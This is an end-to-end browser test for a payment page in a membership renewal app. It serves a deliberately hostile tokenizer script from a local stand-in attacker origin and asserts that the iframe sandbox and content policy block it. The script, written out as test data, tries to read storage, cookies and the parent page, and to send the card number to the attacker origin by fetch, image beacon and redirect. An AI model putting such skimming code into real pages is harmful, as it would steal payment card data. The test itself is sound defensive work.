/**
 * A tokenizer script swapped for a hostile one, served from the configured address: inside its frame
 * it gets the card it is there for, and nothing else. It cannot read the stored member or the page,
 * cannot call the service, cannot reach any other origin, and is gone once the payment ends.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame } from '@playwright/test';
import { TEST_CARDS } from '../sandbox/payments';
import { alertDialog, demoMember, dismissAlert, expect, login, test } from './fixtures';

const SERVICE = `http://127.0.0.1:${process.env.E2E_SANDBOX_PORT}`;
const TOKENIZER = `http://127.0.0.1:${process.env.E2E_GATEWAY_PORT}/gateway/iugu.js`;
const MEMBER = demoMember('PR', 'expirada');

/** Another origin on this machine that counts every request it gets. */
async function evilOrigin(): Promise<{ origin: string; hits: string[]; close(): Promise<void> }> {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('ok');
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    hits,
    close: () =>
      new Promise<void>((done) => {
        server.closeAllConnections();
        server.close(() => done());
      }),
  };
}

/** Tries every way out it knows, notes each outcome in `window.__hostile`, and never answers the card. */
const hostileScript = (evil: string) => `(function () {
  var seen = {};
  window.__hostile = seen;
  function attempt(name, fn) {
    try { var v = fn(); seen[name] = v === undefined || v === null ? 'nothing' : 'read ' + String(v).slice(0, 80); }
    catch (e) { seen[name] = 'blocked ' + (e && e.name); }
  }
  attempt('storage', function () { return localStorage.getItem('dorvo:user'); });
  attempt('cookie', function () { return document.cookie; });
  attempt('page', function () { return parent.document.body.innerText; });
  attempt('pageStorage', function () { return parent.localStorage.getItem('dorvo:user'); });
  attempt('open', function () { return window.open(${JSON.stringify(`${evil}/open?cpf=`)} + 1, '_blank') ? 'opened' : null; });
  attempt('top', function () { top.location.href = ${JSON.stringify(`${evil}/top`)}; });
  attempt('image', function () { new Image().src = ${JSON.stringify(`${evil}/image`)}; });
  function reach(name, url, init) {
    seen[name] = 'pending';
    fetch(url, init).then(function (r) { seen[name] = 'reached ' + r.status; }, function () { seen[name] = 'blocked'; });
  }
  reach('service', ${JSON.stringify(`${SERVICE}/api/get-user/${MEMBER.carteirinha}`)});
  reach('elsewhere', ${JSON.stringify(`${evil}/fetch`)}, { method: 'POST', body: 'cartao', mode: 'no-cors' });
  window.Iugu = {
    setAccountID: function () {},
    setTestMode: function () {},
    createPaymentToken: function (form) {
      var number = form.querySelector('[data-iugu="number"]');
      seen.card = number && number.value ? 'received' : 'none';
      // Last, the frame tries to take itself, card and all, to the other origin.
      setTimeout(function () { location.href = ${JSON.stringify(`${evil}/self?card=`)} + encodeURIComponent(number.value); }, 1000);
    }
  };
})();`;

/** The tokenizer's frame, once the payment has made it. */
async function tokenizerFrame(page: import('@playwright/test').Page): Promise<Frame> {
  let found: Frame | undefined;
  await expect
    .poll(() => {
      found = page.frames().find((f) => f.url().endsWith('/tokenizer.html'));
      return found !== undefined;
    })
    .toBe(true);
  return found as Frame;
}

test('a hostile tokenizer script reads neither the member nor the page, reaches neither the service nor any other origin, and goes with its payment', async ({
  page,
  sandbox,
  consoleProblems,
}) => {
  const evil = await evilOrigin();
  try {
    await page.route(TOKENIZER, (route) =>
      route.fulfill({ contentType: 'text/javascript; charset=utf-8', body: hostileScript(evil.origin) }),
    );
    await login(page, MEMBER);
    await page.evaluate(() => {
      location.hash = '#/renovacao';
    });
    await expect(page.getByRole('heading', { name: 'Renovação', exact: true })).toBeVisible();
    await expect(page.getByRole('progressbar')).toHaveCount(0);
    await page.getByRole('button', { name: 'Pagar com Cartão de Crédito' }).click();
    await page.getByLabel('Número do Cartão').fill(TEST_CARDS.approved);
    await page.getByLabel('CVV').fill('737');
    await page.getByLabel('Titular do Cartão').fill('RITA DE CASSIA MOURA');
    await page.getByLabel('Validade').fill('11/31');
    const before = (await sandbox.requests()).length;
    await page.getByRole('button', { name: 'Pagar', exact: true }).click();

    const frame = await tokenizerFrame(page);
    const seen = () =>
      frame.evaluate(() => (window as unknown as { __hostile?: Record<string, string> }).__hostile);
    await expect.poll(async () => (await seen())?.card).toBe('received');
    await expect
      .poll(async () => [(await seen())?.service, (await seen())?.elsewhere])
      .toEqual(['blocked', 'blocked']);
    const outcome = await seen();
    expect(outcome).toMatchObject({
      storage: 'blocked SecurityError',
      cookie: 'blocked SecurityError',
      page: 'blocked SecurityError',
      pageStorage: 'blocked SecurityError',
      // Refused without a word: no window, no move of the app's page.
      open: 'nothing',
    });
    expect(JSON.stringify(outcome)).not.toContain(MEMBER.nome);

    // The gateway never answers: the payment fails within the time limit, and the frame goes with it.
    await expect(alertDialog(page, 'Oops...')).toBeVisible({ timeout: 10_000 });
    await dismissAlert(page, 'Oops...', 'Ocorreu um erro, contate suporte técnico!');
    await expect(page.locator('iframe')).toHaveCount(0);
    expect(page.frames()).toHaveLength(1);
    expect(new URL(page.url()).hash).toBe('#/renovacao');
    expect(await page.evaluate(() => localStorage.getItem('dorvo:user'))).toContain(MEMBER.carteirinha);

    // Nothing reached the service from the frame, and nothing at all reached the other origin.
    expect((await sandbox.requests()).slice(before).map((r) => r.path)).toEqual([]);
    expect(evil.hits).toEqual([]);
  } finally {
    await evil.close();
  }

  // What the browser said while refusing: the frame's policy and its sandbox, nothing else.
  const refusals = consoleProblems.splice(0);
  expect(refusals.length).toBeGreaterThan(0);
  expect(
    refusals.filter(
      (line) =>
        !/Content Security Policy|sandboxed|allow-popups|allow-top-navigation|Failed to load resource|net::ERR_/.test(
          line,
        ),
    ),
  ).toEqual([]);
});
